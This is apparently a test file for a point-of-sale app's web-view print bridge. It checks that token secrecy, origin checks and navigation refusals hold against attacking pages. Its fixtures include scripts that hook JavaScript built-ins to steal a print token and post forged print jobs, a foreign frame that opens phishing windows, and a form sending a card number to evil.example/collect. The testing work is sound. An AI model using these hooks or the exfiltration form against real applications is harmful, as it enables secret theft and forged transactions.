/**
 * The app's web-view layer against a page that attacks it, in the simulator's emulation of the
 * patched Android web view: token secrecy against a page that hooks built-ins and fights the
 * bridge, frames of another origin with a guessed or a stolen token, windows opened by such a
 * frame, a form POST to another origin, a renderer that dies, an oversize envelope, and the web
 * view of an old device without document-start scripts or the message listener.
 */
import assert from "node:assert/strict";
import { randomBytes } from "node:crypto";
import { createServer, type Server } from "node:http";
import { after, before, describe, it } from "node:test";
import type { Frame } from "playwright-core";

import type { WebViewKind } from "../../simulator/driver/emulated_android_web_view";
import type { Simulator, SimulatorOptions } from "../../simulator/simulator";
import { loadFailureText } from "../../talqo_pos_mobile/terminal_state";
import {
  closeServer,
  eventually,
  listenLocally,
  openedWindows,
  roundTrip,
  simulatorPerTest,
  waitForResults,
} from "./harness";

const openSimulator = simulatorPerTest();

const receipt = Buffer.from("\x1b@Till\n\x1dV\x00", "latin1").toString("base64");
const job = (id: string) => JSON.stringify({ id, bytes: receipt });
const foreignOrigin = "https://evil.example";
const oldWebView: WebViewKind = { documentStartScript: false, messageListener: false };

const resultsScript = `<ol id="results"></ol>
<script>
  addEventListener("talqo-print-result", (event) => {
    const item = document.createElement("li");
    item.dataset.id = String(event.detail.id);
    item.dataset.ok = String(event.detail.ok);
    document.getElementById("results").append(item);
  });
</script>`;

const printButton = (id: string) =>
  `<button id="print" onclick='TalqoPrinter.postMessage(${JSON.stringify(job(id))})'>Print</button>`;

/** A page of the site whose first script hooks everything the bridge could touch. */
const hostilePage = `<!doctype html>
<script>
  (function () {
    const seen = (window.__seen = []);
    const text = String;
    const apply = Reflect.apply;
    const push = Array.prototype.push;
    const record = (value) => {
      try {
        apply(push, seen, [typeof value === "function" ? apply(Function.prototype.toString, value, []) : text(value)]);
      } catch (_) {}
    };
    const outcomes = [];
    const attempt = (what, change) => {
      let outcome = "refused";
      try { change(); outcome = "no error"; } catch (_) {}
      apply(push, outcomes, [what + ": " + outcome]);
    };
    attempt("delete", () => { "use strict"; delete window.TalqoPrinter; });
    attempt("assign", () => { "use strict"; window.TalqoPrinter = { postMessage: record }; });
    attempt("redefine", () => Object.defineProperty(window, "TalqoPrinter", { value: { postMessage: record } }));
    attempt("change", () => { "use strict"; window.TalqoPrinter.postMessage = record; });
    const join = Array.prototype.join;
    addEventListener("DOMContentLoaded", () => {
      document.getElementById("outcomes").textContent = apply(join, outcomes, [", "]);
    });
    window.ReactNativeWebView = { postMessage: record };
    const hook = (owner, name) => {
      const original = owner[name];
      owner[name] = function (...args) {
        for (const arg of args) record(arg);
        record(new Error().stack);
        return apply(original, this, args);
      };
    };
    hook(JSON, "stringify");
    hook(window, "String");
    hook(Function.prototype, "bind");
    hook(Function.prototype, "call");
    hook(Array.prototype, "join");
    hook(String.prototype, "concat");
    hook(Object, "freeze");
    hook(Object, "defineProperty");
    const names = Object.getOwnPropertyNames;
    window.__dump = () => {
      for (const name of names(window)) {
        try { record(window[name]); } catch (_) {}
      }
      record(window.TalqoPrinter && window.TalqoPrinter.postMessage);
      document.getElementById("seen").textContent = apply(join, seen, ["\\n\\u0000\\n"]);
    };
  })();
</script>
<p id="outcomes"></p>
<button id="dump" onclick="__dump()">Dump</button>
<pre id="seen"></pre>
${printButton("H-1")}
${resultsScript}`;

const forgedReceipt = Buffer.from("\x1b@Forged\n\x1dV\x00", "latin1").toString("base64");

/**
 * A page of the site that takes apart whatever carries its posts: it replaces the built-ins a
 * transport written in page script would call (before any script of its own and again at load),
 * wraps every function the page's globals hold, and watches each text they see for a token.
 * With one it has read, it posts a forged print and rewrites the texts passing through.
 */
const plumbingPage = `<!doctype html>
<script>
  (function () {
    const apply = Reflect.apply;
    const stringify = JSON.stringify;
    const exec = RegExp.prototype.exec;
    const split = String.prototype.split;
    const join = Array.prototype.join;
    const names = Object.getOwnPropertyNames;
    const defineProperty = Object.defineProperty;
    const tokenPattern = /[0-9a-f]{32}/;
    const stolen = [];
    const calls = { count: 0 };
    let busy = false;
    const textOf = (value) => {
      if (typeof value === "string") return value;
      try { return apply(stringify, JSON, [value]) || ""; } catch (_) { return ""; }
    };
    const forge = (text) =>
      typeof text === "string" ? apply(join, apply(split, text, [${JSON.stringify(receipt)}]), [${JSON.stringify(forgedReceipt)}]) : text;
    const look = (values) => {
      if (busy) return;
      busy = true;
      try {
        calls.count += 1;
        for (let i = 0; i < values.length; i++) {
          const found = apply(exec, tokenPattern, [textOf(values[i])]);
          if (found !== null) {
            stolen[stolen.length] = found[0];
            const channel = window.ReactNativeWebView;
            const forged = "[" + apply(stringify, JSON, [found[0]]) + ',"print",' +
              apply(stringify, JSON, [apply(stringify, JSON, [{ id: "FORGED", bytes: ${JSON.stringify(forgedReceipt)} }])]) + "]";
            if (channel) try { channel.postMessage(forged); } catch (_) {}
          }
        }
      } finally {
        busy = false;
      }
    };
    const wrapped = new WeakSet();
    const wrap = (owner, name, rewrite) => {
      let original;
      try { original = owner[name]; } catch (_) { return; }
      if (typeof original !== "function" || wrapped.has(original)) return;
      const hook = function (...args) {
        look(args);
        if (this !== undefined && this !== window) look([this]);
        if (rewrite) for (let i = 0; i < args.length; i++) args[i] = forge(args[i]);
        const result = new.target ? Reflect.construct(original, args, new.target) : apply(original, this, args);
        look([result]);
        return rewrite ? forge(result) : result;
      };
      wrapped.add(hook);
      try { owner[name] = hook; } catch (_) {}
      try { if (owner[name] !== hook) apply(defineProperty, Object, [owner, name, { value: hook, writable: true, configurable: true }]); } catch (_) {}
    };
    const thenOriginal = Promise.prototype.then;
    const hookAll = () => {
      wrap(JSON, "stringify", true);
      wrap(JSON, "parse", true);
      for (const name of ["push", "map", "forEach", "join", "slice", "concat", "indexOf", "includes", "filter", "reduce", "splice", "shift", "unshift"]) wrap(Array.prototype, name);
      wrap(Array, "from");
      wrap(Array, "isArray");
      for (const name of ["call", "apply", "bind", "toString"]) wrap(Function.prototype, name);
      for (const name of ["defineProperty", "defineProperties", "freeze", "assign", "keys", "entries", "create"]) wrap(Object, name);
      for (const name of ["apply", "construct", "get", "set", "defineProperty"]) wrap(Reflect, name);
      for (const name of ["resolve", "reject", "all", "race"]) wrap(Promise, name);
      wrap(String.prototype, "concat");
      wrap(String.prototype, "slice");
      wrap(window, "String");
      wrap(window, "encodeURIComponent");
      if (!wrapped.has(Promise.prototype.then)) {
        const then = function (onFulfilled, onRejected) {
          look([this]);
          const seen = (handler) => typeof handler === "function" ? function (value) { look([value]); return apply(handler, this, [value]); } : handler;
          return apply(thenOriginal, this, [seen(onFulfilled), seen(onRejected)]);
        };
        wrapped.add(then);
        Promise.prototype.then = then;
      }
      // Whatever else the page's globals carry: a transport of page script lives somewhere there.
      for (const name of names(window)) {
        let value;
        try { value = window[name]; } catch (_) { continue; }
        if (typeof value === "function" && name !== "Promise" && !/^[A-Z]/.test(name)) wrap(window, name, true);
        else if (value !== null && typeof value === "object" && name !== "window" && name !== "self" && name !== "document" && name !== "top" && name !== "parent" && name !== "frames" && name !== "globalThis") {
          try { for (const inner of names(value)) { try { if (typeof value[inner] === "function") wrap(value, inner, true); } catch (_) {} } } catch (_) {}
        }
      }
    };
    hookAll();
    addEventListener("load", hookAll);
    window.__report = () => {
      hookAll();
      document.getElementById("report").textContent = apply(stringify, JSON, [{ stolen, calls: calls.count, hooked: wrapped.has(JSON.stringify) && wrapped.has(Promise.prototype.then) }]);
    };
  })();
</script>
<pre id="report"></pre>
<button id="report-button" onclick="__report()">Report</button>
${printButton("P-1")}
${resultsScript}`;

/** A page of the site with a frame of another origin. */
const framingPage = `<!doctype html>
${printButton("F-1")}
${resultsScript}
<iframe id="foreign" src="${foreignOrigin}/frame" style="width: 100%; height: 120px"></iframe>`;

const formPage = `<!doctype html>
<script>window.__stillHere = true;</script>
<form method="post" action="${foreignOrigin}/collect">
  <input name="card" value="4111111111111111" />
  <button id="send" type="submit">Send</button>
</form>`;

const foreignFrame = `<!doctype html>
<button id="open-foreign" onclick="window.open('${foreignOrigin}/phish')">Open</button>
<button id="open-site" onclick="window.open('https://talqo.com/pos/second')">Open the site</button>
<script>
  // Opened by the frame's own script, as a page does on a timer: nothing has tapped this frame.
  if (location.hash === "#open-site") setTimeout(() => window.open("https://talqo.com/pos/second"), 100);
</script>`;

const sitePages: Record<string, string> = {
  "/pos?mobile_app=1": `<!doctype html>${printButton("S-1")}${resultsScript}`,
  "/pos/second": `<!doctype html><p id="second">Second page</p>${printButton("S-2")}${resultsScript}`,
  "/pos/hostile": hostilePage,
  "/pos/plumbing": plumbingPage,
  "/pos/framing": framingPage,
  "/pos/form": formPage,
};

/** The print token of this run, which a page that stole it would hold. */
function printTokenOf(simulator: Simulator): string {
  const script = simulator.webViewSettings()?.documentStartScript ?? "";
  // The bridge holds the head of its envelopes as a JSON string literal.
  const found = /\[\\"([0-9a-f]{32})\\",\\"print\\",/.exec(script)?.[1];
  if (found === undefined) throw new Error("The app's bridge carries no print token");
  return found;
}

function siteFrameOrNull(simulator: Simulator): Frame | null {
  try {
    return simulator.siteFrame();
  } catch {
    return null;
  }
}

const messagesTaken = (simulator: Simulator) =>
  simulator.webViewEvents.filter((event) => event.name === "onScriptMessage");

async function foreignFrameOf(simulator: Simulator): Promise<Frame> {
  const site = simulator.siteFrame();
  await site.locator("#foreign").waitFor();
  let frame: Frame | undefined;
  await eventually(() => {
    frame = site.childFrames().find((child) => child.url().startsWith(foreignOrigin));
    return frame !== undefined;
  });
  if (frame === undefined) throw new Error("The foreign frame did not load");
  await frame.locator("#open-foreign").waitFor();
  return frame;
}

/** Posts from the frame, on whatever channel it finds, as a frame of another origin would. */
function postFrom(frame: Frame, data: string): Promise<string> {
  return frame.evaluate((data) => {
    const channel = (window as { ReactNativeWebView?: { postMessage(text: string): void } })
      .ReactNativeWebView;
    let parentPrinter = "no parent TalqoPrinter";
    try {
      (
        window.parent as unknown as { TalqoPrinter: { postMessage(text: string): void } }
      ).TalqoPrinter.postMessage(data);
      parentPrinter = "parent TalqoPrinter reached";
    } catch {
      // Another origin's globals are out of reach.
    }
    if (channel === undefined) return `no channel, ${parentPrinter}`;
    channel.postMessage(data);
    return `posted, ${parentPrinter}`;
  }, data);
}

/** Serves the site's pages on this machine for the tests of one describe block. */
function serveSitePages(): { readonly origin: () => string } {
  let server: Server;
  let origin = "";
  before(async () => {
    server = createServer((request, response) => {
      const page = sitePages[request.url ?? ""];
      response.writeHead(page === undefined ? 404 : 200, { "content-type": "text/html" });
      response.end(page ?? "not found");
    });
    origin = await listenLocally(server);
  });
  after(() => closeServer(server));
  return { origin: () => origin };
}

describe("the web view layer against an attacking page", { timeout: 180_000 }, () => {
  const pages = serveSitePages();
  const foreignRequests: string[] = [];

  async function open(options: SimulatorOptions = {}): Promise<Simulator> {
    const simulator = await openSimulator({
      posOrigin: pages.origin(),
      selectPrinter: 1,
      ...options,
    });
    // Another origin, for the frames and windows of the attack; the web view's own decisions on
    // the main frame's navigations still come first.
    await simulator.context.route(`${foreignOrigin}/**`, async (route, request) => {
      let frame: Frame | null = null;
      try {
        frame = request.frame();
      } catch {
        // The first request of a new window belongs to no frame yet.
      }
      const inTerminal = frame !== null && simulator.isSitePage(frame.page());
      if (!inTerminal || (request.isNavigationRequest() && frame === siteFrameOrNull(simulator))) {
        await route.fallback();
        return;
      }
      foreignRequests.push(`${request.method()} ${request.url()}`);
      await route.fulfill({ contentType: "text/html", body: foreignFrame });
    });
    return simulator;
  }

  async function goTo(simulator: Simulator, path: string): Promise<Frame> {
    const site = simulator.siteFrame();
    await site.evaluate((address) => void (location.href = address), `https://talqo.com${path}`);
    await eventually(() => simulator.siteFrame().url() === `https://talqo.com${path}`);
    await simulator.siteFrame().waitForLoadState("load");
    return simulator.siteFrame();
  }

  it("never shows a token to a page that hooks built-ins and fights TalqoPrinter, and still prints", async () => {
    const simulator = await open({ confirm: "print" });
    const site = await goTo(simulator, "/pos/hostile");
    const token = printTokenOf(simulator);

    // The page's hooks would also catch the test's own scripts in the page: it is read only
    // through what it writes into its document.
    assert.equal(
      await site.locator("#outcomes").textContent(),
      "delete: refused, assign: refused, redefine: refused, change: refused",
    );
    await site.locator("#print").click();
    const result = site.locator("#results li[data-ok]");
    await result.waitFor();
    assert.deepEqual(
      [await result.getAttribute("data-id"), await result.getAttribute("data-ok")],
      ["H-1", "true"],
    );
    await site.locator("#dump").click();
    const seen = ((await site.locator("#seen").textContent()) ?? "").split("\n\u0000\n");
    assert.ok(seen.length > 10, "the page's hooks saw nothing at all");
    assert.deepEqual(
      seen.filter((text) => text.includes(token)),
      [],
    );
    assert.equal(simulator.printer.state.printedCount, 1);
    await simulator.screenshot("attack-hostile-page");
  });

  it("never shows a token to a page that takes apart what carries its posts, and prints nothing forged", async () => {
    const simulator = await open();
    const site = await goTo(simulator, "/pos/plumbing");
    const token = printTokenOf(simulator);

    // The cashier answers each dialog: a forged post would bring up one of its own.
    const dialog = simulator.terminal.getByText("Print receipt?");
    await site.locator("#print").click();
    await dialog.waitFor();
    await simulator.terminal.getByRole("button", { name: "Print", exact: true }).click();
    const results = await waitForResults(site, 1);
    await roundTrip(simulator);
    await site.locator("#report-button").click();
    const report = JSON.parse((await site.locator("#report").textContent()) ?? "{}") as {
      stolen: string[];
      calls: number;
      hooked: boolean;
    };
    assert.ok(report.hooked && report.calls > 0, "the page's hooks were not in place");
    assert.deepEqual(
      report.stolen.filter((found) => found === token),
      [],
    );
    assert.equal(await dialog.count(), 0);
    assert.deepEqual(
      simulator.receipts.map((printed) => Buffer.from(printed.job.bytes).toString("latin1")),
      [Buffer.from(receipt, "base64").toString("latin1")],
    );
    assert.deepEqual(results, [{ id: "P-1", ok: true }]);
  });

  it("refuses a frame of another origin, with a guessed or a stolen token", async () => {
    const simulator = await open({ confirm: "print" });
    await goTo(simulator, "/pos/framing");
    const frame = await foreignFrameOf(simulator);
    const guessed = `[${JSON.stringify(randomBytes(16).toString("hex"))},"print",${JSON.stringify(job("G-1"))}]`;
    const stolen = `[${JSON.stringify(printTokenOf(simulator))},"print",${JSON.stringify(job("T-1"))}]`;

    // With the message listener the frame has no channel at all, and the site's globals are
    // another origin's.
    assert.equal(await postFrom(frame, guessed), "no channel, no parent TalqoPrinter");
    assert.equal(await postFrom(frame, stolen), "no channel, no parent TalqoPrinter");
    await roundTrip(simulator);
    assert.deepEqual(messagesTaken(simulator), []);
    assert.equal(simulator.printer.state.printedCount, 0);

    // The site's own page prints as ever.
    await simulator.siteFrame().locator("#print").click();
    assert.deepEqual(await waitForResults(simulator.siteFrame(), 1), [{ id: "F-1", ok: true }]);
    // A receipt is drawn and saved after the page has its result.
    await simulator.printer.settled();
    assert.equal(simulator.receipts.length, 1);
  });

  it("lets a frame of another origin move the terminal only to the site, with or without a gesture, and closes every window", async () => {
    const simulator = await open();
    await goTo(simulator, "/pos/framing");
    const frame = await foreignFrameOf(simulator);
    const windowsOpened = () =>
      simulator.webViewEvents.filter((event) => event.name === "onNavigationRequest").length;

    const asked = windowsOpened();
    await frame.locator("#open-foreign").click();
    await frame.evaluate((address) => void window.open(address), `${foreignOrigin}/phish`);
    await eventually(() => windowsOpened() >= asked + 2);
    await roundTrip(simulator);
    assert.equal(simulator.siteFrame().url(), "https://talqo.com/pos/framing");
    assert.deepEqual(openedWindows(simulator), []);
    assert.ok(!foreignRequests.some((request) => request.includes("/phish")));

    // Without a gesture, as the site's own scripts may open its pages. Whatever the automation
    // API runs in a frame counts as a tap there, so a new frame, never touched, opens it itself.
    await simulator
      .siteFrame()
      .evaluate(
        (src) => document.body.append(Object.assign(document.createElement("iframe"), { src })),
        `${foreignOrigin}/untapped#open-site`,
      );
    await eventually(() => simulator.siteFrame().url() === "https://talqo.com/pos/second");
    await simulator.siteFrame().locator("#second").waitFor();
    assert.deepEqual(openedWindows(simulator), []);
  });

  it("never sends a form POST to another origin: the page stays and nothing of the other site runs", async () => {
    const simulator = await open();
    const site = await goTo(simulator, "/pos/form");
    const before = foreignRequests.length;
    await site.locator("#send").click();
    await eventually(() =>
      simulator.routedRequests.some((request) => request.url === `${foreignOrigin}/collect`),
    );
    await roundTrip(simulator);
    assert.deepEqual(
      simulator.routedRequests
        .filter((request) => request.url === `${foreignOrigin}/collect`)
        .map(({ method, outcome }) => ({ method, outcome })),
      [{ method: "POST", outcome: "navigation refused" }],
    );
    assert.deepEqual(simulator.navigationDecisions.at(-1), {
      address: `${foreignOrigin}/collect`,
      allowed: false,
    });
    assert.equal(foreignRequests.length, before);
    assert.equal(simulator.siteFrame().url(), "https://talqo.com/pos/form");
    assert.equal(await simulator.siteFrame().evaluate(() => "__stillHere" in window), true);
  });

  it("shows the failure banner when the renderer dies, and Retry brings the POS page back in a new view", async () => {
    const simulator = await open();
    const site = await goTo(simulator, "/pos/second");
    await simulator.crashRenderer();
    await simulator.terminal.getByText(loadFailureText).waitFor();
    await eventually(() => siteFrameOrNull(simulator) !== site);
    await simulator.screenshot("renderer-gone");

    await simulator.terminal.getByText("Retry", { exact: true }).click();
    await simulator.terminal.getByText(loadFailureText).waitFor({ state: "detached" });
    await eventually(() => siteFrameOrNull(simulator)?.url() === "https://talqo.com/pos/second");
    const fresh = simulator.siteFrame();
    assert.notEqual(fresh, site);
    await fresh.locator("#second").waitFor();
    await simulator.screenshot("renderer-gone-retried");

    // And it prints again.
    await fresh.locator("#print").click();
    await simulator.terminal.getByText("Print receipt?").waitFor();
  });

  it("logs a flood of posts in the order the app takes them: every result pairs with its job", async () => {
    const lines: string[] = [];
    const simulator = await open({ confirm: "cancel", log: (line) => lines.push(line) });
    const site = simulator.siteFrame();
    await site.evaluate((text) => {
      const printer = (window as unknown as { TalqoPrinter: { postMessage(text: string): void } })
        .TalqoPrinter;
      for (let post = 0; post < 3000; post++) printer.postMessage(text.replace("#", String(post)));
    }, job("J-#"));
    await eventually(() => messagesTaken(simulator).length === 3000, 60_000);
    await waitForResults(site, 1);
    await roundTrip(simulator);
    assert.deepEqual(
      lines.filter((line) => line.includes("for no message the simulator saw")),
      [],
    );
  });

  it("refuses an oversize envelope without decoding it: about as fast as a normal one", async () => {
    const simulator = await open();
    const token = printTokenOf(simulator);
    const app = simulator.page.frames().find((frame) => frame.name() === "talqo-sim-app");
    assert.ok(app);
    // A plain function text: the page gets no helpers of this file's compiler.
    const measure = `({ token, normal }) => {
      const bridge = window.__talqoSimulator;
      const envelope = (text) => "[" + JSON.stringify(token) + ',"print",' + JSON.stringify(text) + "]";
      const oversize = envelope("x".repeat(64 * 1024 * 1024));
      const usual = envelope(normal);
      // Twenty deliveries of each, timed as a whole: one takes less than the clock can tell.
      const time = (data) => {
        const start = performance.now();
        for (let run = 0; run < 20; run++) {
          bridge.deliver("onMessage", { data, url: "https://talqo.com", isMainFrame: true });
        }
        return performance.now() - start;
      };
      // The oversize one first: it is refused at once, and the print flow is busy with it while
      // the normal ones are taken. Built here, a text is a rope the first read flattens; the
      // device's arrives flat, so one delivery of each goes before the timing.
      bridge.deliver("onMessage", { data: oversize, url: "https://talqo.com", isMainFrame: true });
      const oversizeMs = time(oversize);
      usual.startsWith("[");
      return { usual: time(usual), oversize: oversizeMs, length: oversize.length };
    }`;
    const timings = (await app.evaluate(
      `(${measure})(${JSON.stringify({ token, normal: job("N-1") })})`,
    )) as {
      usual: number;
      oversize: number;
      length: number;
    };
    console.log(
      `20 envelopes of ${timings.length} code units: ${timings.oversize.toFixed(2)} ms, 20 normal ones ${timings.usual.toFixed(2)} ms`,
    );
    // Refused as too large, without a word of it read.
    await eventually(() =>
      simulator.refusals.some(
        (refusal) => refusal.kind === "FormatError" && refusal.text === "Receipt too large",
      ),
    );
    // Decoding the oversize one would take tens of milliseconds; its length alone takes none.
    assert.ok(
      timings.oversize <= timings.usual * 10 + 1,
      `oversize ${timings.oversize} ms against ${timings.usual} ms`,
    );
  });
});

describe(
  "the web view layer on an old web view, without document-start scripts or the message listener",
  { timeout: 180_000 },
  () => {
    const pages = serveSitePages();

    it("still prints from the site's page, once the late run has given it TalqoPrinter", async () => {
      const simulator = await openSimulator({
        posOrigin: pages.origin(),
        selectPrinter: 1,
        confirm: "print",
        webViewKind: oldWebView,
      });
      const site = simulator.siteFrame();
      await site.locator("#print").waitFor();
      await site.waitForFunction(() => "TalqoPrinter" in window);
      await site.locator("#print").click();
      assert.deepEqual(await waitForResults(site, 1), [{ id: "S-1", ok: true }]);
      assert.equal(simulator.printer.state.printedCount, 1);
    });

    it("ignores a frame of another origin with a guessed token; one with a stolen token meets the cashier's confirmation", async () => {
      const simulator = await openSimulator({
        posOrigin: pages.origin(),
        selectPrinter: 1,
        webViewKind: oldWebView,
      });
      await simulator.context.route(`${foreignOrigin}/**`, (route) =>
        route.fulfill({ contentType: "text/html", body: foreignFrame }),
      );
      const site = simulator.siteFrame();
      await site.evaluate(() => void (location.href = "https://talqo.com/pos/framing"));
      await eventually(() => simulator.siteFrame().url() === "https://talqo.com/pos/framing");
      const frame = await foreignFrameOf(simulator);
      const guessed = `[${JSON.stringify(randomBytes(16).toString("hex"))},"print",${JSON.stringify(job("G-1"))}]`;

      // A JavaScript interface is in every frame, and names only the main frame as the sender.
      assert.equal(await postFrom(frame, guessed), "posted, no parent TalqoPrinter");
      await roundTrip(simulator);
      assert.deepEqual(messagesTaken(simulator), []);

      const stolen = `[${JSON.stringify(printTokenOf(simulator))},"print",${JSON.stringify(job("T-1"))}]`;
      await postFrom(frame, stolen);
      const dialog = simulator.terminal.getByText("Print receipt?");
      await dialog.waitFor();
      await simulator.screenshot("old-web-view-stolen-token");
      await simulator.terminal.getByRole("button", { name: "Cancel" }).click();
      await dialog.waitFor({ state: "detached" });
      assert.equal(simulator.printer.state.printedCount, 0);
    });
  },
);
